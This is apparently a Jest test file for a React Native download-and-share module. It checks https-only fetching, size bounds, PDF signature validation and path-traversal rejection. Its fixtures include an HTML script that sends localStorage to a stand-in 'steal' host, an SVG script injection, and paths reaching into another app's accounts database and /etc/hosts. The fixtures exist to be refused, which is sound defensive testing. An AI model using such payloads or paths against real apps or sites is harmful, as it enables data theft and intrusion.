import { viewDocument } from '@react-native-documents/viewer';
import { render, screen } from '@testing-library/react-native';
import React from 'react';
import { Platform, Share } from 'react-native';
import ReactNativeBlobUtil from 'react-native-blob-util';
import { cachedFiles, resetFakeDownloads, setFakeDownload } from '../../../../../jest/mocks/react-native-blob-util';
import files, { DownloadError, MAX_DOWNLOAD_BYTES } from '..';

const ADDRESS = 'https://files.example.com/report.pdf';

beforeEach(() => resetFakeDownloads());

describe('downloading into the file cache', () => {
  it('downloads an https address into the cache and gives the declared type and the cached file', async () => {
    setFakeDownload(ADDRESS, { headers: { 'Content-Type': 'application/pdf' } });

    const fetched = await files.fetchToCache(ADDRESS);

    expect(ReactNativeBlobUtil.config).toHaveBeenCalledWith(expect.objectContaining({ fileCache: true }));
    expect(ReactNativeBlobUtil.fetch).toHaveBeenCalledWith('GET', ADDRESS);
    expect(fetched).toEqual({ contentType: 'application/pdf', localUri: `file://${cachedFiles()[0]}` });
  });

  it.each(['http://files.example.com/report.pdf', 'http://127.0.0.1/report.pdf', 'file:///var/a.pdf', 'ftp://x/a'])(
    'refuses %j without asking the network',
    async (address) => {
      await expect(files.fetchToCache(address)).rejects.toBeInstanceOf(DownloadError);
      expect(ReactNativeBlobUtil.fetch).not.toHaveBeenCalled();
    },
  );

  it.each<[string, Parameters<typeof setFakeDownload>[1]]>([
    ['a failed request', { fail: true }],
    ['an error status', { status: 404, headers: { 'content-type': 'text/html' } }],
    ['a redirect off https', { redirects: [ADDRESS, 'http://files.example.com/report.pdf'] }],
    ['a file larger than the bound on disk', { size: MAX_DOWNLOAD_BYTES + 1 }],
  ])('fails on %s and leaves no file behind', async (_case, download) => {
    setFakeDownload(ADDRESS, download);
    await expect(files.fetchToCache(ADDRESS)).rejects.toBeInstanceOf(DownloadError);
    expect(cachedFiles()).toEqual([]);
  });

  it.each<[string, [number, number]]>([
    ['announces', [1000, MAX_DOWNLOAD_BYTES + 1]],
    ['sends without announcing', [MAX_DOWNLOAD_BYTES + 1, -1]],
  ])('abandons a download that %s more than the bound', async (_case, report) => {
    setFakeDownload(ADDRESS, { progress: [report] });
    await expect(files.fetchToCache(ADDRESS)).rejects.toThrow('The file is too large');
    expect(cachedFiles()).toEqual([]);
  });
});

describe('keeping a download in the private folder', () => {
  it('writes the file under its safe name in the documents folder, replacing an older one', async () => {
    setFakeDownload(ADDRESS, { headers: { 'content-type': 'application/pdf' } });
    await files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'pdf' });

    const saved = await files.saveDownload({ address: ADDRESS, baseName: '../Export', extension: 'pdf' });

    expect(saved).toEqual({ path: '/documents/Export.pdf', fileName: 'Export.pdf' });
    expect(cachedFiles()).toEqual(['/documents/Export.pdf']);
  });

  it.each<[string, string, Parameters<typeof setFakeDownload>[1] | undefined]>([
    ['a plain http address', 'http://files.example.com/report.pdf', undefined],
    ['an error status', ADDRESS, { status: 500 }],
    ['a redirect off https', ADDRESS, { redirects: [ADDRESS, 'http://elsewhere.example.com/a.pdf'] }],
  ])('refuses %s and keeps nothing', async (_case, address, download) => {
    if (download) setFakeDownload(address, download);
    await expect(files.saveDownload({ address, baseName: 'Export', extension: 'pdf' })).rejects.toBeInstanceOf(
      DownloadError,
    );
    expect(cachedFiles()).toEqual([]);
  });

  it.each([
    ['a page', 'text/html', '<html><script>fetch("https://x.example/steal?" + localStorage)</script></html>'],
    ['a drawing', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'],
    ['plain text', 'text/plain', 'Invoice 42, see attached'],
    ['a PDF signature further in', 'application/pdf', ' %PDF-1.4'],
    ['a cut signature', 'application/pdf', '%PDF'],
  ])('refuses %s answered for a PDF and keeps nothing', async (_case, type, body) => {
    setFakeDownload(ADDRESS, { headers: { 'content-type': type }, body });
    await expect(files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'pdf' })).rejects.toThrow(
      'The file is not a PDF document',
    );
    expect(cachedFiles()).toEqual([]);
  });

  it('keeps a PDF whatever type the service declares for it', async () => {
    setFakeDownload(ADDRESS, { headers: { 'content-type': 'text/html' }, body: '%PDF-1.4\n%%EOF' });
    await expect(files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'PDF' })).resolves.toEqual({
      path: '/documents/Export.pdf',
      fileName: 'Export.pdf',
    });
  });

  it('removes the downloaded copy when it cannot be moved into the folder', async () => {
    setFakeDownload(ADDRESS, {});
    jest.mocked(ReactNativeBlobUtil.fs.mv).mockRejectedValueOnce(new Error('disk full'));
    await expect(files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'pdf' })).rejects.toThrow(
      'The file could not be kept',
    );
    expect(cachedFiles()).toEqual([]);
  });
});

describe('handing a kept file to other apps', () => {
  const originalOS = Platform.OS;
  afterEach(() => {
    Platform.OS = originalOS;
  });

  it('opens the file in a reader app, lending it for reading', async () => {
    await files.openFile('/documents/Export.pdf', { mimeType: 'application/pdf' });
    expect(viewDocument).toHaveBeenCalledWith({
      uri: 'file:///documents/Export.pdf',
      mimeType: 'application/pdf',
      grantPermissions: 'read',
    });
  });

  it('shares the file through the system sheet on iOS', async () => {
    Platform.OS = 'ios';
    const share = jest.spyOn(Share, 'share').mockResolvedValue({ action: Share.sharedAction });
    await files.shareFile('/documents/Export.pdf', { mimeType: 'application/pdf', title: 'Export.pdf' });
    expect(share).toHaveBeenCalledWith(
      { url: 'file:///documents/Export.pdf', title: 'Export.pdf' },
      { subject: 'Export.pdf' },
    );
  });

  it("offers the file to the apps of Android's chooser", async () => {
    Platform.OS = 'android';
    await files.shareFile('/documents/Export.pdf', { mimeType: 'application/pdf', title: 'Export.pdf' });
    expect(ReactNativeBlobUtil.android.actionViewIntent).toHaveBeenCalledWith(
      '/documents/Export.pdf',
      'application/pdf',
      'Export.pdf',
    );
  });

  it.each([
    'https://files.example.com/a.pdf',
    'file:///documents/a.pdf',
    'documents/a.pdf',
    '/data/data/com.other.app/databases/accounts.db',
    '/cache/ReactNativeBlobUtilTmp_1',
    '/documents/../../etc/hosts',
    '/documents/./a.pdf',
    '/documents-other/a.pdf',
    '/documents/',
  ])('hands over nothing but a kept file, not %j', async (path) => {
    await expect(files.openFile(path, { mimeType: 'application/pdf' })).rejects.toBeInstanceOf(DownloadError);
    await expect(files.shareFile(path, { mimeType: 'application/pdf', title: 'a' })).rejects.toBeInstanceOf(
      DownloadError,
    );
    expect(viewDocument).not.toHaveBeenCalled();
  });
});

describe('the PDF view', () => {
  it('draws a local file with its own caching and certificate checks on', () => {
    render(<files.PdfView testID="doc" uri="file:///cache/a.pdf" cache />);
    expect(screen.getByTestId('react-native-pdf').props).toEqual(
      expect.objectContaining({ source: { uri: 'file:///cache/a.pdf', cache: true }, trustAllCerts: false }),
    );
  });

  it('fetches nothing itself: a remote address draws an empty view', () => {
    render(<files.PdfView testID="doc" uri={ADDRESS} />);
    expect(screen.getByTestId('doc')).toBeOnTheScreen();
    expect(screen.queryByTestId('react-native-pdf')).toBeNull();
  });
});
